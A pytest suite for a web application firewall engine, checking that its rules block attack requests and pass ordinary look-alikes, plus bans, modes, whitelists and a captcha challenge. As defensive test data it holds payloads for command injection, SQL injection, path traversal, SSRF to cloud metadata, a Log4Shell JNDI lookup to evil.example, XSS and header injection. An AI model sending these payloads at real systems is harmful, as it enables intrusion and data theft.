"""Detection through the real engine: the shipped rules against attacks and
their ordinary look-alikes, the attack records in waf_logs, the site modes,
whitelists, bans and unlock, rules that loop or fail, the captcha challenge
through a real tessel, and the database going away while attacks arrive."""
import json
import re
import time
from concurrent.futures import ThreadPoolExecutor

import pytest
import requests

from engine_harness import add_site, engines, private_mariadb, upstreams, wait_until  # noqa: F401
from test_tessel import Tessel, angle_of, marker_picture

MULTIPART_BOUNDARY = "----zeltatest"


def multipart(fields=(), files=()):
    parts = []
    for name, value in fields:
        parts.append(f'--{MULTIPART_BOUNDARY}\r\nContent-Disposition: form-data; name="{name}"'
                     f'\r\n\r\n{value}\r\n'.encode())
    for name, filename, content in files:
        parts.append(f'--{MULTIPART_BOUNDARY}\r\nContent-Disposition: form-data; name="{name}"; '
                     f'filename="{filename}"\r\nContent-Type: application/octet-stream\r\n\r\n'
                     .encode() + content + b"\r\n")
    parts.append(f"--{MULTIPART_BOUNDARY}--\r\n".encode())
    return b"".join(parts), {"Content-Type": f"multipart/form-data; boundary={MULTIPART_BOUNDARY}"}


def form(**fields):
    return requests.models.RequestEncodingMixin._encode_params(fields), {
        "Content-Type": "application/x-www-form-urlencoded"}


def send(e, host, method="GET", path="/", body=None, headers=None):
    h = dict(headers or {})
    h["Host"] = host
    return requests.request(method, e.url(path), data=body, headers=h, timeout=10,
                            allow_redirects=False)


# Each shipped rule: an attack of its kind and an ordinary request that looks
# like it. (rule id, attack (method, path, body, headers), look-alike).
UPLOAD_BAD = multipart(files=[("file", "shell.php", b"<html>")])
UPLOAD_OK = multipart(files=[("file", "holiday.png", b"\x89PNG\r\n\x1a\n....")])
FORM_RCE = form(ip="8.8.8.8; cat /etc/passwd")
FORM_OK = form(comment="ping me at 10am, then cat videos; and echo the plan")
SHIPPED = [
    (15, ("POST", "/upload", *UPLOAD_BAD), ("POST", "/upload", *UPLOAD_OK)),
    (23, ("GET", "/go?next=%0d%0aSet-Cookie:%20admin=1", None, {}),
     ("GET", "/go?next=%2Fhome%2Fcart", None, {})),
    (45, ("GET", "/item?id=1%27%20OR%20%271%27%3D%271", None, {}),
     ("GET", "/search?q=O%27Brien%20union%20square%20select%20a%20size", None, {})),
    (47, ("POST", "/diag", *FORM_RCE), ("POST", "/diag", *FORM_OK)),
    (49, ("GET", "/download?file=..%2F..%2F..%2F..%2Fetc%2Fpasswd", None, {}),
     ("GET", "/download?file=reports%2F2024%2Fq1.pdf", None, {})),
    (51, ("GET", "/fetch?url=gopher%3A%2F%2F127.0.0.1%3A6379%2F_INFO", None, {}),
     ("GET", "/fetch?url=https%3A%2F%2Fexample.org%2Fpage", None, {})),
    (53, ("GET", "/view?src=php%3A%2F%2Ffilter%2Fconvert.base64-encode%2Fresource%3Dindex.php", None,
          {}), ("GET", "/view?src=php-tutorial-for-beginners", None, {})),
    (55, ("GET", "/api", None, {"X-Api-Version": "${jndi:ldap://evil.example/a}"}),
     ("GET", "/api", None, {"X-Api-Version": "2.1"})),
    (56, ("GET", "/search?q=%3Cscript%3Ealert(1)%3C%2Fscript%3E", None, {}),
     ("GET", "/search?q=5%20%3C%206%20and%207%20%3E%203", None, {})),
    (57, ("GET", "/login?jsessionid=ABC123", None, {}),
     ("GET", "/login?jsessionid=ABC123", None, {"Referer": "http://r57.test/cart"})),
    (71, ("GET", "/backup.sql.zip", None, {}), ("GET", "/downloads/manual.zip", None, {})),
    (72, ("GET", "/item?__proto__%5Badmin%5D=1", None, {}),
     ("GET", "/api/orders?page%5Bsize%5D=20&page%5Bnumber%5D=2", None, {})),
    (73, ("GET", "/upload", None, {"X-Filename": "shell.php.."}),
     ("GET", "/upload", None, {"X-Filename": "holiday.png"})),
    (74, ("GET", "/fetch?url=http%3A%2F%2F169.254.169.254%2Flatest%2Fmeta-data%2F", None, {}),
     ("GET", "/fetch?url=https%3A%2F%2Fexample.org%2Fpage", None, {})),
]


def log_rows(db, where="1=1", args=()):
    with db.connect() as c, c.cursor() as cur:
        cur.execute(f"SELECT uid, ip, host, url, data, rule_id, city, update_time FROM waf_logs "
                    f"WHERE {where} ORDER BY id", args)
        return cur.fetchall()


def wait_rows(db, count, where="1=1", args=(), timeout=5.0):
    rows = []

    def enough():
        nonlocal rows
        rows = log_rows(db, where, args)
        return len(rows) >= count

    wait_until(enough, timeout)
    return rows


def event_id(body: str) -> str:
    m = re.search(r"Event ID: <code>([0-9a-f]{16})</code>", body)
    assert m, body
    return m.group(1)


@pytest.fixture
def site_up(upstreams):
    return upstreams("site")


def test_each_shipped_rule_blocks_its_attack_and_passes_its_look_alike(engines, db, site_up):
    for rule, _, _ in SHIPPED:
        add_site(db, f"r{rule}.test", {site_up: 1}, uid=7, mode="protect",
                 rules=json.dumps([rule]))
    e = engines("shipped")
    e.start()
    events = {}
    for rule, attack, ordinary in SHIPPED:
        host = f"r{rule}.test"
        r = send(e, host, *attack)
        assert r.status_code == 403, (rule, r.status_code, r.text[:200], e.log()[-2000:])
        events[rule] = event_id(r.text)
        r = send(e, host, *ordinary)
        assert r.status_code == 200 and r.text == "site", (rule, r.status_code, r.text[:300])

    rows = wait_rows(db, len(SHIPPED))
    assert len(rows) == len(SHIPPED), rows
    by_rule = {row[5]: row for row in rows}
    for rule, attack, _ in SHIPPED:
        uid, ip, host, url, data, rule_id, city, when = by_rule[rule]
        # (the client library writes percent escapes in upper case)
        assert (uid, ip, host, url.lower()) == (7, "127.0.0.1", f"r{rule}.test", attack[1].lower())
        assert events[rule] in data and city == "内网IP", (rule, data, city)
    # Written in the local wall clock, as the console reads it.
    newest = max(row[7] for row in rows)
    assert abs((newest - __import__("datetime").datetime.now()).total_seconds()) < 60


def test_concurrent_requests_each_get_their_own_verdict(engines, db, site_up):
    # Requests that arrive together are judged together: each answer must
    # still be the one for its own request, on every connection.
    add_site(db, "busy.test", {site_up: 1}, mode="protect",
             rules=json.dumps([rule for rule, _, _ in SHIPPED]))
    e = engines("busy", ban_threshold=0)
    e.start()
    # (a Referer that names the rule's own test site names this one here)
    cases = [(attack, 403) for _, attack, _ in SHIPPED] + [
        ((m, p, b, {k: v.replace(f"r{rule}.test", "busy.test") for k, v in h.items()}), 200)
        for rule, _, (m, p, b, h) in SHIPPED]

    def client(k):
        wrong = []
        with requests.Session() as session:
            for i in range(3 * len(cases)):
                (method, path, body, headers), status = cases[(k * 7 + i) % len(cases)]
                r = session.request(method, e.url(path), data=body, timeout=10,
                                    headers={**headers, "Host": "busy.test"})
                if r.status_code != status or (status == 200 and r.text != "site"):
                    wrong.append((method, path, r.status_code))
        return wrong

    with ThreadPoolExecutor(16) as pool:
        wrong = [w for ws in pool.map(client, range(16)) for w in ws]
    assert wrong == [], wrong[:10]


def test_modes_and_whitelists(engines, db, site_up):
    sqli = "/item?id=1%27%20OR%20%271%27%3D%271"
    add_site(db, "monitor.test", {site_up: 1}, mode="monitor", rules="[45]")
    add_site(db, "off.test", {site_up: 1}, mode="off", rules="[45]")
    add_site(db, "ipok.test", {site_up: 1}, mode="protect", rules="[45]",
             ip_whitelist='["10.0.0.0/8", "127.0.0.0/8"]')
    add_site(db, "urlok.test", {site_up: 1}, mode="protect", rules='["45"]',
             url_whitelist='["/open", "/static/"]')
    e = engines("modes")
    e.start()
    assert send(e, "monitor.test", path=sqli).status_code == 200
    assert send(e, "off.test", path=sqli).status_code == 200
    assert send(e, "ipok.test", path=sqli).status_code == 200
    for path, status in [("/open?id=1%27%20OR%20%271%27%3D%271", 200),
                         ("/open/x?id=1%27%20OR%20%271%27%3D%271", 200),
                         ("/static/a.js?id=1%27%20OR%20%271%27%3D%271", 200),
                         ("/openly?id=1%27%20OR%20%271%27%3D%271", 403)]:
        assert send(e, "urlok.test", path=path).status_code == status, path
    rows = wait_rows(db, 2)
    time.sleep(0.7)  # nothing else on its way
    rows = log_rows(db)
    assert sorted((r[2], r[5]) for r in rows) == [("monitor.test", 45), ("urlok.test", 45)]


def test_site_deny_page_names_the_event(engines, db, site_up):
    add_site(db, "deny.test", {site_up: 1}, rules="[56]",
             deny_page="<h1>Stopped</h1><p>ref {{event_id}}</p>")
    e = engines("deny")
    e.start()
    r = send(e, "deny.test", path="/?q=%3Cscript%3Ealert(1)%3C/script%3E")
    assert r.status_code == 403
    m = re.fullmatch(r"<h1>Stopped</h1><p>ref ([0-9a-f]{16})</p>", r.text)
    assert m, r.text
    rows = wait_rows(db, 1)
    assert m.group(1) in rows[0][4]


def test_repeated_attacks_ban_the_address_until_unlock(engines, db, site_up):
    add_site(db, "ban.test", {site_up: 1}, rules="[45]")
    e = engines("ban", ban_threshold=3, ban_window="1m", ban_time="10m")
    e.start()
    assert send(e, "ban.test", path="/?q=hello").status_code == 200
    for _ in range(3):
        assert send(e, "ban.test", path="/?id=1%27%20OR%20%271%27%3D%271").status_code == 403
    r = send(e, "ban.test", path="/?q=hello")
    assert r.status_code == 403 and "暂时封禁" in r.text
    before = site_up.hits()
    r = e.admin("unlock")
    assert r.status_code == 200 and "success" in r.text
    assert send(e, "ban.test", path="/?q=hello").status_code == 200
    assert site_up.hits() == before + 1


def test_looping_and_failing_rules_do_not_stop_traffic(engines, db, site_up):
    with db.connect() as c, c.cursor() as cur:
        ids = []
        for name, content in [("loop", "while true do end"),
                              ("fails", "local t = nil\nreturn t.x"),
                              ("sandbox", "return os.execute('touch /tmp/zelta-pwned')")]:
            cur.execute("INSERT INTO waf_rules(name, description, content) VALUES(%s, '', %s)",
                        (name, content))
            ids.append(cur.lastrowid)
    add_site(db, "robust.test", {site_up: 1}, rules=json.dumps(ids + [45]))
    e = engines("robust", rule_budget="50ms")
    e.start()
    for _ in range(4):
        t0 = time.time()
        assert send(e, "robust.test", path="/?q=fine").status_code == 200
        assert time.time() - t0 < 2
    assert send(e, "robust.test", path="/?id=1%27%20OR%20%271%27%3D%271").status_code == 403
    rows = wait_rows(db, 1)
    assert [r[5] for r in rows] == [45]
    log = e.log()
    # Each misbehaving rule is named once, not once per request.
    for rid in ids:
        lines = [l for l in log.splitlines() if f"rule {rid}" in l]
        assert len(lines) == 1, (rid, log[-3000:])


def test_attacks_while_the_database_is_away_are_blocked_and_written_later(
        engines, private_mariadb, upstreams):
    up = upstreams("steady")
    pdb = private_mariadb.db
    add_site(pdb, "away.test", {up: 1}, rules="[45]")
    e = engines("away", dsn=pdb.dsn(), poll_interval="1s", ban_threshold=0)
    e.start()
    private_mariadb.kill()
    slowest = 0.0
    for i in range(20):
        t0 = time.time()
        r = send(e, "away.test", path=f"/?id={i}%27%20OR%20%271%27%3D%271")
        slowest = max(slowest, time.time() - t0)
        assert r.status_code == 403
        assert send(e, "away.test", path="/?q=ok").status_code == 200
    assert slowest < 1.0, slowest
    private_mariadb.start()
    rows = wait_rows(pdb, 20, timeout=15)
    assert len(rows) == 20, e.log()[-2000:]
    assert sorted(int(re.search(r"id=(\d+)", r[3]).group(1)) for r in rows) == list(range(20))


# ---- the captcha challenge ----------------------------------------------------

@pytest.fixture
def tessel(tmp_path):
    t = Tessel(tmp_path / "captcha", {"marker.png": marker_picture()})
    t.wait_ready()
    yield t
    t.stop()


def solve(e, host, session):
    """Does what the captcha page does, through the engine: an id, the
    picture (its marker tells the angle), the answer."""
    r = session.get(e.url("/api/v1/captcha/info"), headers={"Host": host}, timeout=20)
    assert r.status_code == 200, r.text
    cid = r.json()["msg"]
    r = session.get(e.url("/api/v1/captcha/img"), params={"id": cid}, headers={"Host": host},
                    timeout=20)
    assert r.status_code == 200 and r.headers["Content-Type"] == "image/png"
    angle = round(angle_of(r.content))
    return session.get(e.url("/api/v1/captcha/verify"), params={"id": cid, "angle": angle},
                       headers={"Host": host}, timeout=20)


def test_challenged_client_solves_the_captcha_and_passes(engines, db, site_up, tessel):
    add_site(db, "cap.test", {site_up: 1}, mode="challenge", rules="[45]")
    e = engines("captcha", tessel_addr=f"127.0.0.1:{tessel.port}")
    e.start()
    s = requests.Session()
    assert s.get(e.url("/?q=hello"), headers={"Host": "cap.test"}).text == "site"
    # A match challenges instead of blocking: the captcha page, not the site.
    r = s.get(e.url("/?id=1%27%20OR%20%271%27%3D%271"), headers={"Host": "cap.test"})
    assert r.status_code == 200 and "曜岚安全验证" in r.text
    # Every request of the client now goes to the captcha until it is solved.
    assert "曜岚安全验证" in s.get(e.url("/?q=hello"), headers={"Host": "cap.test"}).text
    # A token sent by the client counts for nothing.
    r = s.get(e.url("/?q=hello"), headers={"Host": "cap.test", "X-Waf-Token": "xwt:127.0.0.1"})
    assert "曜岚安全验证" in r.text

    r = solve(e, "cap.test", s)
    assert r.json() == {"code": 0, "msg": "success"}
    assert "X-Waf-Token" not in r.headers
    assert "zelta_pass" in s.cookies
    r = s.get(e.url("/?q=hello"), headers={"Host": "cap.test"})
    assert r.text == "site"
    # The pass covers matches too, while it lasts; they are still recorded.
    assert s.get(e.url("/?id=1%27%20OR%20%271%27%3D%271"), headers={"Host": "cap.test"}).text == "site"

    # A forged or altered pass is no pass.
    forged = requests.Session()
    good = s.cookies["zelta_pass"]
    until, mac = good.split(".")
    for value in [f"{int(until) + 3600}.{mac}", f"{until}.{mac[:-2]}AA", "9999999999.x"]:
        forged.cookies.set("zelta_pass", value)
        r = forged.get(e.url("/?id=1%27%20OR%20%271%27%3D%271"), headers={"Host": "cap.test"})
        assert "曜岚安全验证" in r.text, value


def test_rule_that_asks_for_a_challenge(engines, db, site_up, tessel):
    with db.connect() as c, c.cursor() as cur:
        cur.execute("INSERT INTO waf_rules(name, description, content) VALUES('bots', '', %s)",
                    ('if waf.userAgent == "BadBot" then return "BadBot", "bot", "challenge" end\n'
                     "return false",))
        rid = cur.lastrowid
    add_site(db, "bots.test", {site_up: 1}, mode="protect", rules=json.dumps([rid]))
    e = engines("bots", tessel_addr=f"127.0.0.1:{tessel.port}")
    e.start()
    s = requests.Session()
    s.headers["User-Agent"] = "BadBot"
    r = s.get(e.url("/"), headers={"Host": "bots.test"})
    assert r.status_code == 200 and "曜岚安全验证" in r.text
    assert solve(e, "bots.test", s).json()["code"] == 0
    assert s.get(e.url("/"), headers={"Host": "bots.test"}).text == "site"
    rows = wait_rows(db, 1)
    assert rows[0][5] == rid and "challenged" in rows[0][4]


def test_request_flood_is_challenged(engines, db, site_up, tessel):
    add_site(db, "flood.test", {site_up: 1}, mode="protect", rules="[]")
    e = engines("flood", tessel_addr=f"127.0.0.1:{tessel.port}", rate_limit=5, rate_window="30s")
    e.start()
    s = requests.Session()
    texts = [s.get(e.url("/"), headers={"Host": "flood.test"}).text for _ in range(7)]
    assert texts[:5] == ["site"] * 5
    assert all("曜岚安全验证" in t for t in texts[5:])
    assert solve(e, "flood.test", s).json()["code"] == 0
    assert s.get(e.url("/"), headers={"Host": "flood.test"}).text == "site"
